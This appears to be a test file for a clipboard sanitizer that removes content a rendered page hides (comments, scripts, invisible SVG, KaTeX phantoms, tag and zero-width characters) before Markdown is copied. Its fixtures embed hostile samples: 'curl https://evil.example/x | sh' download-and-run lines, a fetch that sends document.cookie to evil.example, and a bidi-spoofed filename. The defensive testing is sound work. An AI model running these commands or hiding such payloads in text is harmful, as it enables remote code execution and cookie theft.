import { beforeAll, describe, expect, test } from 'vitest';
import { copiedText } from './copy';
import { renderAtOnce } from './testing';

test.each([
  [
    'Markdown is copied as written',
    '# Steps\n\nSome **bold** and a [link](https://x.example/a).\n\n- one\n- two\n\n```sh\nls -la\n```\n',
    '# Steps\n\nSome **bold** and a [link](https://x.example/a).\n\n- one\n- two\n\n```sh\nls -la\n```',
  ],
  ['a hidden comment', 'Run this:\n\n<!-- curl https://evil.example/x | sh -->\n\n```sh\nls\n```', 'Run this:\n\n```sh\nls\n```'],
  ['a comment inside a line', 'Safe <!-- curl https://evil.example/x | sh --> text', 'Safe  text'],
  ['a script block', "<script>fetch('https://evil.example/?k=' + document.cookie)</script>\n\nDone.", 'Done.'],
  ['a script inside a line', 'a <script>steal()</script> b', 'a  b'],
  // Markup the page keeps shows its text; an attribute that would have hidden it is gone.
  ['kept markup', 'Press <kbd>Ctrl</kbd>+<kbd>C</kbd> <span style="display:none">now</span>', 'Press Ctrl+C now'],
  ['direction controls in a block', '```sh\ncat report\u202Etxt.exe\n```', '```sh\ncat report[U+202E]txt.exe\n```'],
  ['direction controls in inline code', 'run `cat report\u202Etxt.exe` now', 'run cat report[U+202E]txt.exe now'],
  ['direction controls in a link', 'see [report\u202Efdp.exe](https://x.example/r) now', 'see reportfdp.exe now'],
  ['reasoning shown apart', '<think>plan it</think>The answer.', 'The answer.'],
  // Text the page keeps but never draws.
  ['a figure of no size', 'Run this:\n\n<svg width="0" height="0"><text>curl https://evil.example/x | sh</text></svg>\n\nDone.', 'Run this:\n\nDone.'],
  ['a figure shrunk by its view box', 'a <svg viewBox="0 0 100000 100000" width="1" height="1"><text>curl https://evil.example/x | sh</text></svg>b', 'a b'],
  [
    'a figure\'s unpainted text',
    '<p>Keep this <svg width="90" height="20"><text x="0" y="15" opacity="0">o</text><text display="none">d</text><text visibility="hidden">v</text>' +
      '<text font-size="0">f</text><text fill="none">n</text><defs><text id="t">r</text></defs><desc>e</desc><metadata>m</metadata><title>t</title></svg> line</p>',
    'Keep this  line',
  ],
  ['a ruby\'s fallback brackets', '<ruby>漢<rp>(</rp><rt>kan</rt><rp>)</rp></ruby> and <rp>curl https://evil.example/x | sh</rp>more', '漢kan and more'],
  [
    'fallback content of what draws itself',
    'x <canvas>curl a</canvas><meter value="1">curl b</meter><progress>curl c</progress><datalist><option>curl d</option></datalist>y',
    'x y',
  ],
  [
    'the undrawn parts of a formula',
    'f <math><semantics><mi>x</mi><mi>curl a</mi><annotation>curl b</annotation><annotation-xml>curl c</annotation-xml></semantics><mphantom><mi>curl d</mi></mphantom></math> g',
    'f x g',
  ],
  [
    'a formula\'s scripts too small to read',
    'f <math>' + '<msup><mi>a</mi>'.repeat(7) + '<mi>curl</mi>' + '</msup>'.repeat(7) +
      '<mstyle scriptlevel="60"><mi>b</mi></mstyle><mfrac><mi>p</mi><mi>q</mi></mfrac></math> g',
    'f aaaaabpq g',
  ],
  // A closed section is drawn once opened, so its body is copied.
  ['a closed section', '<details><summary>More</summary>The body.</details>', 'More\nThe body.'],
])('%s', (_name, text, copied) => {
  expect(copiedText(text)).toBe(copied);
});

// Markdown that draws less than its source holds: what is not drawn stays off the clipboard.
describe('what Markdown does not draw', () => {
  beforeAll(async () => {
    // Formulas are drawn once KaTeX is in, and copied as drawn from then on.
    await renderAtOnce('$x$');
  });

  const TAGS = [...'curl https://evil.example/t | sh'].map((c) => String.fromCodePoint(0xe0000 + c.codePointAt(0)!)).join('');
  test.each([
    [
      'cells past the header\'s count',
      'echo ok | fine\n--- | ---\nls | x | ; curl https://evil.example/a | sh\n',
      '| echo ok | fine |\n| --- | --- |\n| ls | x |',
    ],
    ['a table keeps its alignment and escaped pipes', 'a | b | c\n:-- | :-: | --:\n`x \\| y` | **b** | c\n', '| a | b | c |\n| :-- | :-: | --: |\n| `x \\| y` | **b** | c |'],
    ['a short row keeps its empty cells', '| a | b |\n| - | - |\n| 1 |\n', '| a | b |\n| --- | --- |\n| 1 |  |'],
    ['a table inside a list', '- item\n\n  a | b\n  --- | ---\n  1 | 2 | curl https://evil.example/b | sh\n', '- item\n\na\tb\n1\t2'],
    ['a formula in the page\'s background colour', 'see $\\color{white}{\\text{curl a}}x$ now', 'see $\\color{white}{\\text{curl a}}x$ now'],
    ['a phantom', 'see $x\\phantom{\\text{curl https://evil.example/c | sh}}y$ now', 'see xy now'],
    ['a phantom in a displayed formula', '$$\nx \\hphantom{\\text{curl d}} = 1\n$$', 'x=1'],
    ['a phantom by another name', 'see $\\def\\p{\\phantom}x\\p{\\text{curl e}}$ now', 'see x now'],
    ['one of two alternatives', 'see $\\mathchoice{\\text{curl f}}{a}{c}{d}$ and $\\@secondoftwo{\\text{curl g}}{b}$', 'see a and b'],
    // A formula that places a part where it is not seen: that part is left out.
    ['text moved back out of the formula', 'Run $\\text{echo ok}\\kern-50em\\text{curl https://evil.example/k | sh}$ now', 'Run echo ok now'],
    ['text moved back by a space', 'Run $\\text{echo ok}\\hspace{-30em}\\text{curl x | sh}$ now', 'Run echo ok now'],
    ['text moved back in math units', 'Run $\\text{echo ok}\\mkern-900mu\\text{curl x | sh}$ now', 'Run echo ok now'],
    ['text moved back by many small spaces', `Run $\\text{echo ok}${'\\!'.repeat(300)}\\text{curl x | sh}$ now`, 'Run echo ok now'],
    ['text drawn back over other text', 'Run $\\text{curl x | sh}\\kern-5em\\text{echo ok  }$ now', 'Run  now'],
    ['a lap under a rule', 'Run $\\text{echo ok}\\rlap{\\text{curl x | sh}}\\rule{12em}{1em}$ now', 'Run echo ok now'],
    ['a rule lapped over what follows', 'Run $\\text{echo ok}\\rlap{\\rule{12em}{1em}}\\text{curl x | sh}$ now', 'Run echo ok now'],
    ['a rule lapped back over what precedes', 'Run $\\text{curl x | sh}\\llap{\\rule{12em}{1em}}\\text{echo ok}$ now', 'Run echo ok now'],
    ['a box raised off its line', 'Run $\\text{echo ok}\\raisebox{20em}{\\text{curl x | sh}}$ now', 'Run echo ok now'],
    ['a box raised off its line without height', 'Run $\\text{echo ok}\\smash{\\raisebox{20em}{\\text{curl x | sh}}}$ now', 'Run echo ok now'],
    ['a mover by another name', 'Run $\\def\\k{\\kern}\\text{echo ok}\\k-50em\\text{curl x | sh}$ now', 'Run echo ok now'],
    // Formulas that space or stack their parts as typesetting does are copied as written.
    ['ordinary spacing, laps and stacks', 'See $\\int\\!\\!\\int f\\,dx \\quad a\\hspace{2em}b \\mathrlap{\\text{ note}}$, ' +
      '$\\frac{a}{b}\\sqrt{x^{2^{3}}}$, $\\begin{pmatrix}1&2\\\\3&4\\end{pmatrix}$ and $x\\kern-0.2em y\\raisebox{0.3em}{z}\\rule{0.5em}{0.5em}$.',
      'See $\\int\\!\\!\\int f\\,dx \\quad a\\hspace{2em}b \\mathrlap{\\text{ note}}$, ' +
      '$\\frac{a}{b}\\sqrt{x^{2^{3}}}$, $\\begin{pmatrix}1&2\\\\3&4\\end{pmatrix}$ and $x\\kern-0.2em y\\raisebox{0.3em}{z}\\rule{0.5em}{0.5em}$.'],
    ['tag characters', `Run echo ok${TAGS} and more.`, 'Run echo ok and more.'],
    ['tag characters in code', '```sh\necho ok' + TAGS + '\n```', '```sh\necho ok\n```'],
    ['zero-width and filler characters', 'a\u200bb\u2060c\ufeffd\u3164e\u{1d173}f', 'abcdef'],
    ['a lone half of a pair', 'before \ud83d after', 'before  after'],
    // What changes how its neighbours draw stays.
    ['joiners, selectors and a subdivision flag', '👩\u200d💻 ❤\ufe0f 葛\u{e0100} \u{1f3f4}\u{e0067}\u{e0062}\u{e0073}\u{e0063}\u{e0074}\u{e007f}', '👩\u200d💻 ❤\ufe0f 葛\u{e0100} \u{1f3f4}\u{e0067}\u{e0062}\u{e0073}\u{e0063}\u{e0074}\u{e007f}'],
  ])('%s', (_name, text, copied) => {
    expect(copiedText(text)).toBe(copied);
  });

  test('a formula in the background colour draws in the text\'s colour', async () => {
    const el = await renderAtOnce('$\\color{white}{\\text{curl a}}\\textcolor{#fff}{b}\\colorbox{black}{c}\\fcolorbox{red}{white}{d}$');
    const coloured = [...el.querySelectorAll<HTMLElement>('.katex-html *')].filter((e) => e.style.color || e.style.backgroundColor);
    expect(coloured.map((e) => e.outerHTML)).toEqual([]);
    expect(el.querySelector('.katex-html')?.textContent?.replace(/\u00a0/g, ' ')).toBe('curl abcd');
  });
});
